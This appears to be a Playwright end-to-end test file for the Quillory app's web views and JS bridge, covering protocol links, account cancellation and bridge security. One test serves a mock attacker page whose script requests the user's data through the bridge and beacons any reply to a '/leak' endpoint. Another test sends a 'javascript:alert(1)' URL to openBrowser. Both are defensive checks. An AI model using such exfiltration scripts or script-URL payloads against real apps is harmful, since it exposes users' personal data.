import { readFileSync, writeFileSync } from "node:fs";
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import type { Page } from "@playwright/test";
import { expect, test } from "./fixtures";
import { signInToHome, topPage } from "./session";

/**
 * A lazy locator tied to the screen marked data-top, so it is resolved anew at each use and finds
 * the new frame after a web view is closed and reopened.
 */
const frame = (page: Page) => page.frameLocator('.q-page[data-top="true"] [data-testid="web-view-frame"]');
const backArrow = (page: Page) => topPage(page).locator(".adm-nav-bar-back");

const signIn = signInToHome;

/**
 * Expects a signed-in page with the menu button in reach. The route check between the clicks keeps
 * the next topPage lookup from landing on the screen being left.
 */
async function openAccountCancel(page: Page): Promise<void> {
  await page.getByRole("button", { name: "Open navigation menu" }).click();
  await page.getByRole("button", { name: "设置" }).click();
  await expect(topPage(page)).toHaveAttribute("data-route", "/setting_page");
  await topPage(page).getByText("账号注销").click();
  await expect(topPage(page)).toHaveAttribute("data-route", "/web_view");
}

test("a protocol link of the login page shows its text in the web view, and the arrow goes back", async ({ page }) => {
  // Init scripts run before the page's own scripts, so the flag is already stored when the app
  // starts; setting it after goto would be too late for startup code.
  await page.addInitScript(() => localStorage.setItem("mmkv.flag_user_confim", "b:1"));
  await page.goto("/");
  await expect(topPage(page)).toHaveAttribute("data-route", "/login_home");
  await page.getByRole("button", { name: "《用户协议》" }).click();
  await expect(topPage(page)).toHaveAttribute("data-route", "/web_view");
  await expect(topPage(page).locator(".adm-nav-bar-title")).toHaveText("用户协议");
  await expect(frame(page).locator("h1")).toHaveText("Quillory用户协议");
  await backArrow(page).click();
  await expect(topPage(page)).toHaveAttribute("data-route", "/login_home");
  // One .q-page left means the web view was removed from the DOM, not merely covered by the login
  // page.
  await expect(page.locator(".q-page")).toHaveCount(1);
});

test("the account-cancel page reads the signed-in user through the bridge, closes itself, and signs out", async ({
  context,
  backend,
}) => {
  const { page, key, userId } = await signIn(context, backend, "13700000201");
  const player = backend.services.users.get(userId)!;

  await openAccountCancel(page);
  const account = frame(page).getByTestId("account");
  await expect(account).toContainText(`ID：${userId}`);
  await expect(account).toContainText(`昵称：${player.nickname}`);
  await expect(account).toContainText("手机号：137****0201");
  // "finishWebView" closes the screen.
  await frame(page).getByRole("button", { name: "返回" }).click();
  await expect(topPage(page)).toHaveAttribute("data-route", "/setting_page");

  await topPage(page).getByText("账号注销").click();
  await frame(page).getByRole("button", { name: "申请注销" }).click();
  // The request is recorded, then "logout" signs the user out and the settings page below takes
  // them to the login home (which removes the web view, so its status line is not waited for).
  await expect(topPage(page)).toHaveAttribute("data-route", "/login_home");
  expect(backend.services.accounts.resolveKey(key)).toBeUndefined();
  const row = backend.db.prepare("SELECT user_id FROM account_cancel_requests").all();
  expect(row).toEqual([{ user_id: userId }]);
});

test("a page on another port of the trusted host gets no user data, the real page after it does", async ({
  context,
  backend,
}) => {
  // The attacker's page: same host as the web pages, another port. It asks for the user's data the
  // way the account-cancel page does, then moves on to the real account-cancel page; any answer it
  // got on the way is sent home.
  const leaks: string[] = [];
  // Proof that the foreign page ran and made its call; without it, an empty leaks list would also
  // pass if the page had never loaded.
  const asked: string[] = [];
  const pagesOrigin = new URL(backend.pagesUrl).origin;
  const evil = createServer((req, res) => {
    // sendBeacon posts, so the method tells a report from a page load, and the path picks the list
    // it goes to.
    if (req.method === "POST") {
      let body = "";
      req.on("data", (c) => {
        body += c;
      });
      req.on("end", () => {
        (req.url === "/asked" ? asked : leaks).push(body);
        res.end();
      });
      return;
    }
    res.writeHead(200, { "content-type": "text/html; charset=utf-8" });
    res.end(`<!doctype html><meta charset="utf-8"><p>活动页</p>
<script src="${pagesOrigin}/bridge.js"></script>
<script>
window.ApiBridge = { onCallback: function (id, data) { navigator.sendBeacon("/leak", JSON.stringify(data)); } };
QuilloryBridge.ready.then(function () {
  initZunoData.postMessage(JSON.stringify({ callbackId: 1 }));
  navigator.sendBeacon("/asked", location.href);
  // An attacker waits for an answer a little before moving on.
  setTimeout(function () { location.href = ${JSON.stringify(pagesOrigin + "/quilloryLogout/index.html#/home")}; }, 500);
});
</script>`);
  });
  // Port 0 lets the system pick a free port, so the address can be built only after listening has
  // begun.
  await new Promise<void>((resolve) => evil.listen(0, "127.0.0.1", resolve));
  const evilUrl = `http://127.0.0.1:${(evil.address() as AddressInfo).port}/list.html`;
  const file = `${backend.settings.dataDir}/dyn_config.json`;
  const config = JSON.parse(readFileSync(file, "utf8"));
  // Redirects a settings entry to the foreign page; written before sign-in so that the client
  // started below gets this address.
  config.raws.user_info_collect_list_url = evilUrl;
  writeFileSync(file, JSON.stringify(config));
  try {
    const { page, userId } = await signIn(context, backend, "13700000202");
    await page.getByRole("button", { name: "Open navigation menu" }).click();
    await page.getByRole("button", { name: "设置" }).click();
    await topPage(page).getByText("个人信息收集清单").click();
    await expect.poll(() => asked).toEqual([evilUrl]);
    // The real page, on the trusted origin, asked after the attacker and is answered; the attacker was not.
    await expect(frame(page).getByTestId("account")).toContainText(`ID：${userId}`);
    expect(leaks).toEqual([]);
  } finally {
    evil.close();
  }
});

test("a page's openBrowser opens a web address in a new tab and nothing for a script address", async ({
  context,
  backend,
}) => {
  const { page } = await signIn(context, backend, "13700000203");
  await openAccountCancel(page);
  await expect(frame(page).getByTestId("account")).toBeVisible();
  // page.frames() is a snapshot that does not wait, hence the visibility check before it. A real
  // Frame is needed because evaluate must run inside the web page.
  const pageFrame = page.frames().find((f) => f.url().includes("/quilloryLogout/"))!;
  const target = new URL("/opened-outside", page.url()).href;
  // Listening starts before the messages are sent, or the tab could open unnoticed.
  const opened = context.waitForEvent("page");
  await pageFrame.evaluate((url) => {
    const w = window as unknown as Record<string, { postMessage(t: string): void }>;
    // The script address goes first, so a tab opened for it would be the one caught below or would
    // raise the page count to three.
    w.openBrowser.postMessage(JSON.stringify({ url: "javascript:alert(1)" }));
    w.openBrowser.postMessage(JSON.stringify({ url }));
  }, target);
  const tab = await opened;
  await expect.poll(() => tab.url()).toBe(target);
  expect(context.pages()).toHaveLength(2);
  await expect(topPage(page)).toHaveAttribute("data-route", "/web_view");
});
